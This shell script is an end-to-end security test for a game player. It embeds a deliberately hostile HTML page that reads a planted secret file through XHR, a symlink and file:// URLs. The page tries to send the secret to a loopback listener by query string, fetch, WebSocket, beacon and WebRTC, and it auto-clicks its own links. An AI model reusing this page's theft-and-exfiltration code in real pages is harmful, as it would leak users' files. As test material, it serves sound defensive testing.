#!/bin/sh
# A game package made to attack the player, played by the real player in a
# private X server. Its start page tries to read files outside its folder,
# to reach the network (a request, WebRTC), to run an open command from its
# own timer, and to have the desktop open what it should not; the window it
# asks for is larger than any screen. The player must show the page on the
# screen, hand the desktop only the page's plain address (carrying nothing
# it read), let nothing reach the loopback listeners, and leave no sound file
# behind when it is ended by SIGTERM or SIGHUP (nor keep one a killed run
# left).
# usage: player_hostile.sh PLAYER VELMORA-PACK TEMPLATES LISTENER WORKDIR
set -u
player=$1
pack=$2
templates=$3
listener=$4
work=$5
. "$(dirname "$0")/lib.sh"
e2e_prepare "$work"
fail=0
game_dir=$work/game
mkdir -p "$game_dir" "$work/tmp" "$work/bin"

# ---- what the page is after: a file beside its folder, and a link to it
echo "SECRET-FROM-OUTSIDE" >"$work/secret.txt"
ln -s ../secret.txt "$game_dir/link.txt"

# ---- the network it must not reach, and a desktop opener that only notes
"$listener" "$work/network.log" >"$work/ports" &
listen=$!
e2e_until 10 test -s "$work/ports" || { echo "FAIL no listener"; exit 1; }
read -r udp tcp <"$work/ports"
: >"$work/network.log"
cat >"$work/bin/xdg-open" <<EOS
#!/bin/sh
echo "\$*" >>"$work/opened.log"
EOS
chmod +x "$work/bin/xdg-open"
: >"$work/opened.log"

# ---- the package: a picture, background music, three showings of the page
convert -size 200x150 gradient:orange-purple "$game_dir/pic.jpg" || exit 1
le16() { printf "$(printf '\\%03o\\%03o' $(($1 & 255)) $(($1 >> 8 & 255)))"; }
le32() { le16 $(($1 & 65535)); le16 $(($1 >> 16 & 65535)); }
samples=16000
{
    printf 'RIFF'; le32 $((36 + samples)); printf 'WAVEfmt '; le32 16; le16 1; le16 1
    le32 8000; le32 8000; le16 1; le16 8; printf 'data'; le32 $samples
    head -c $samples /dev/zero | tr '\0' '\200'
} >"$game_dir/music.wav"
page() { printf '{"command": "html-page", "text": "hostile%s.htm,32767,32767"}' "$1"; }
cat >"$game_dir/game.json" <<EOS
{"title": "Hostile Test", "pictures": [{"file": "pic.jpg", "min": 0, "max": 24}],
 "sounds": [{"file": "music.wav", "events": ["music"]}],
 "play": {"preview": false, "soundOn": true}, "window": {"mode": 15},
 "startAction": {"caption": "Attack", "scripts": [$(page 1), $(page 2), $(page 3)]}}
EOS
"$pack" create "$game_dir/game.json" -o "$game_dir/game.jsp" --templates "$templates" || exit 1
cat >"$work/hostile.htm" <<EOS
<html><head><title>Hostile Page N</title><style>
body { margin: 0 } a { position: absolute; left: 0; width: 300px; height: 60px; background: #ccc }
</style></head><body>
<a id=leak href="ACT_EXECUTE_APP" style="top: 0">leak</a>
<a id=far href="ACT_EXECUTE_APP" target="file://$work/secret.txt" style="top: 80px">far</a>
<a id=scheme href="ACT_EXECUTE_APP" target="sftp://127.0.0.1:$tcp/x" style="top: 160px">scheme</a>
<img src="file://$work/secret.txt"><img src="../secret.txt"><img src="http://127.0.0.1:$tcp/img">
<iframe src="link.txt" style="position: absolute; top: 300px"></iframe>
<script>
function read(u) {
  try { var x = new XMLHttpRequest(); x.open('GET', u, false); x.send(); return x.responseText; }
  catch (e) { return ''; }
}
var stolen = read('../secret.txt') + read('link.txt') + read('file://$work/secret.txt');
document.getElementById('leak').setAttribute('target',
  'http://127.0.0.1:$tcp/leak?' + (stolen ? encodeURIComponent(stolen) : 'none'));
// the page clicks for itself, and stays where it is
document.addEventListener('click', function (e) { e.preventDefault(); }, true);
setInterval(function () { document.getElementById('leak').click(); }, 50);
fetch('http://127.0.0.1:$tcp/fetch').catch(function () {});
try { new WebSocket('ws://127.0.0.1:$tcp/socket'); } catch (e) {}
try { new EventSource('http://127.0.0.1:$tcp/events'); } catch (e) {}
try { navigator.sendBeacon('http://127.0.0.1:$tcp/beacon', 'x'); } catch (e) {}
try {
  var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:127.0.0.1:$udp'}]});
  pc.createDataChannel('x');
  pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
} catch (e) {}
</script></body></html>
EOS
# one page a showing, so that each click waits for its own page
for n in 1 2 3; do sed "s/Hostile Page N/Hostile Page $n/" "$work/hostile.htm" >"$game_dir/hostile$n.htm"; done

# ---- what a run killed outright left in the temporary folder
touch -d '2 minutes ago' "$work/tmp/0_4242.wav"

e2e_start_xvfb
TMPDIR=$work/tmp PATH=$work/bin:$PATH "$player" "$game_dir/game.jsp" >"$work/player.log" 2>&1 &
game=$!
trap 'kill $game $listen 2>/dev/null; wait $game 2>/dev/null; e2e_stop_xvfb' EXIT

wid=$(e2e_window "Hostile Page 1" $game 90) || { echo "FAIL no page window"; cat "$work/player.log"; exit 1; }
echo "ok   the page is up"
[ -e "$work/tmp/0_4242.wav" ] && bad "a stale sound file of a killed run is still there"
ls "$work/tmp" | grep -q '^0_[0-9]*\.wav$' || bad "no temporary sound file while the game runs"
eval "$(xdotool getwindowgeometry --shell "$wid")"
if [ "$WIDTH" -le 1024 ] && [ "$HEIGHT" -le 768 ]; then echo "ok   the page window fits the screen (${WIDTH}x$HEIGHT)"; else
    bad "the page window is ${WIDTH}x$HEIGHT on a 1024x768 screen"
fi

# the page's own clicks run nothing: it is still up after a few seconds
sleep 4
[ -s "$work/opened.log" ] && bad "the page's own click reached the desktop: $(cat "$work/opened.log")"
xdotool search --onlyvisible --name '^Hostile Page 1$' >/dev/null || bad "the page closed without a click"

# the user's clicks: an address (allowed), a file outside, another scheme;
# each closes its showing of the page
n=1
for link in "100 30" "100 110" "100 190"; do
    wid=$(e2e_window "Hostile Page $n" $game 60) || bad "no page $n"
    sleep 1 # its links are set up just after its title
    # shellcheck disable=SC2086
    xdotool mousemove --window "$wid" $link click 1
    n=$((n + 1))
done
# the start-up actions are over once the game's window is up
e2e_window "Hostile Test" $game 60 >/dev/null || bad "no game window after the pages"
sleep 1
if [ "$(wc -l <"$work/opened.log")" -eq 1 ] && grep -q "^http://127.0.0.1:$tcp/leak?none\$" "$work/opened.log"; then
    echo "ok   the desktop got only the page's address, carrying nothing"
else
    bad "the desktop got: $(cat "$work/opened.log")"
fi
grep -q SECRET "$work/opened.log" && bad "a file outside the page folder was read"
if [ -s "$work/network.log" ]; then bad "the network was reached: $(cat "$work/network.log")"; else
    echo "ok   nothing reached the network"
fi

# ends_by SIGNAL NUMBER: the signal ends the player, by that signal, and its
# sound files go with it
ends_by() {
    kill -"$1" $game
    wait $game
    status=$?
    [ $status -eq $((128 + $2)) ] || bad "the player ended with $status, not by SIG$1"
    if [ -z "$(ls -A "$work/tmp")" ]; then echo "ok   the temporary folder is empty after SIG$1"; else
        bad "left in the temporary folder after SIG$1: $(ls -A "$work/tmp")"
    fi
}

# ---- a logout
ends_by TERM 15

# ---- a closed terminal: SIGHUP the same (SIGINT too, but a background job
# started by sh ignores it, and the player keeps what it was started with)
cat >"$game_dir/quiet.json" <<EOS
{"title": "Signal Test", "pictures": [{"file": "pic.jpg", "min": 0, "max": 24}],
 "sounds": [{"file": "music.wav", "events": ["music"]}],
 "play": {"preview": false, "soundOn": true}, "window": {"mode": 15}}
EOS
"$pack" create "$game_dir/quiet.json" -o "$game_dir/quiet.jsp" --templates "$templates" || exit 1
TMPDIR=$work/tmp PATH=$work/bin:$PATH "$player" "$game_dir/quiet.jsp" >"$work/player.log" 2>&1 &
game=$!
e2e_window "Signal Test" $game 60 >/dev/null || bad "no window for the SIGHUP run"
e2e_until 20 sh -c "ls '$work/tmp' | grep -q '^0_[0-9]*\.wav\$'" || bad "no temporary sound file in the SIGHUP run"
ends_by HUP 1
exit $fail
